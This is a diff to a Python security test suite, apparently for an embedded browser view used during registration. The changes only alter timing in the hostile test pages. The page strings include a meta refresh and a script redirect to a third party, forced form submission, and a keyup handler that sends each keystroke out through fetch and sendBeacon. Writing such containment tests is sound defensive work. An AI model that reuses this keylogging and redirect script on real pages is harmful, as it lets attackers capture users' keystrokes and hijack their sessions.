@@ -113,8 +113,10 @@ class HostileFrontTest(unittest.TestCase):
     def test_a_server_page_shown_while_registering_cannot_leave_the_window(self):
         # The error page of a failed sign-up: a refresh and a script send the
         # view to a third party's page; a link the user clicks opens outside.
+        # (A page's own attempts start once it has loaded, so that the
+        # view's report of the load comes first.)
         self.show('<!DOCTYPE html><html><head>'
-                  '<meta http-equiv="refresh" content="0;url=%s/refresh">'
+                  '<meta http-equiv="refresh" content="1;url=%s/refresh">'
                   '<script>location = "%s/script";</script></head>'
                   '<body><a href="https://help.example.net/signup?x=1">Help</a></body></html>'
                   % (self.third.base, self.third.base), "AsyncRegisterFail")
@@ -186,7 +188,7 @@ class HostileFrontTest(unittest.TestCase):
                   ' {mode: "no-cors"});'
                   'const f = document.forms[0];'
                   'function push() { f.requestSubmit(); f.dispatchEvent(new Event("submit")); f.submit(); }'
-                  'push(); setInterval(push, 300);'
+                  'addEventListener("load", function () { push(); setInterval(push, 300); });'
                   'document.addEventListener("keyup", function (e) {'
                   '  fetch("%s/keys?k=" + e.key, {mode: "no-cors"}); navigator.sendBeacon("%s/beacon", e.key);'
                   '  fetch("%s/vesk/keys?k=" + e.key, {mode: "no-cors"}); });'
